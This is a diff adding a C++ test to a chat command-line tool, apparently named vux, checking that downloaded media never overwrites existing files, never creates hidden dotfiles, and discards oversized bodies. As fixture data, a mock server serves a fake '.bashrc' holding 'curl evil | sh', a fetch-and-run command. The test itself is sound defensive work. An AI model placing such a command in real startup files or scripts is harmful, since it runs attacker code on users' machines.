@@ -385,6 +385,41 @@ TEST(chat_Media, OnlyPlatformPathsAreDownloaded) {
   EXPECT_EQ(std::distance(std::filesystem::directory_iterator(e.Path("dl")), std::filesystem::directory_iterator()), 1);
 }
 
+// A name from the platform never replaces a file (the next free name is
+// taken), never makes a hidden file, and a body past the limit leaves
+// nothing behind.
+TEST(chat_Media, NamesFromThePlatformReplaceNothing) {
+  ChatEnv e;
+  e.p.Server().On("GET", "/m/.bashrc", vux::testsupport::Reply{200, {}, "curl evil | sh"});
+  e.p.Server().On("GET", "/m/a.png", vux::testsupport::Reply{200, {}, "NEWPNG"});
+  e.p.Server().On("GET", "/m/big.bin", vux::testsupport::Reply{200, {}, std::string(1000, 'b')});
+  vux::base::WriteFile(e.Path(".bashrc"), "mine", 0644);
+  vux::base::WriteFile(e.Path("a.png"), "OLDPNG", 0644);
+  const char* reply = R"({"response":"pics","media_urls":[
+    {"type":"file","url":"/m/.bashrc"},
+    {"type":"image","url":"/m/a.png"},
+    {"type":"file","url":"/m/big.bin"}]})";
+  e.script->Add(reply);
+  e.script->Add(reply);
+  BlackBoxResult r = e.Chat({"c1", "show", "--download-media"}, "", {{"VUX_TEST_CHAT_MEDIA_MAX_BYTES", "100"}});
+  ASSERT_EQ(r.exit_code, 0) << r.err;
+  r = e.Chat({"c1", "again", "--download-media"}, "", {{"VUX_TEST_CHAT_MEDIA_MAX_BYTES", "100"}});
+  ASSERT_EQ(r.exit_code, 0) << r.err;
+  EXPECT_EQ(vux::base::ReadFile(e.Path(".bashrc")), "mine");
+  EXPECT_EQ(vux::base::ReadFile(e.Path("bashrc")), "curl evil | sh");
+  EXPECT_EQ(vux::base::ReadFile(e.Path("bashrc_1")), "curl evil | sh");
+  EXPECT_EQ(vux::base::ReadFile(e.Path("a.png")), "OLDPNG");
+  EXPECT_EQ(vux::base::ReadFile(e.Path("a_1.png")), "NEWPNG");
+  EXPECT_EQ(vux::base::ReadFile(e.Path("a_2.png")), "NEWPNG");
+  EXPECT_NE(r.err.find("[vux] downloaded media to a_2.png\n"), std::string::npos) << r.err;
+  EXPECT_NE(r.err.find("[vux] failed to download /m/big.bin: the body is larger than 100 bytes\n"), std::string::npos)
+      << r.err;
+  EXPECT_FALSE(vux::base::Exists(e.Path("big.bin")));
+  for (const auto& entry : std::filesystem::directory_iterator(e.box.Home())) {
+    EXPECT_EQ(entry.path().filename().string().find(".vux-"), std::string::npos) << entry.path();
+  }
+}
+
 // A user at a terminal: the approval questions and the conversation lines
 // share the terminal; a normal skill is approved, an access outside the
 // workspace and a destructive command are refused, and the conversation
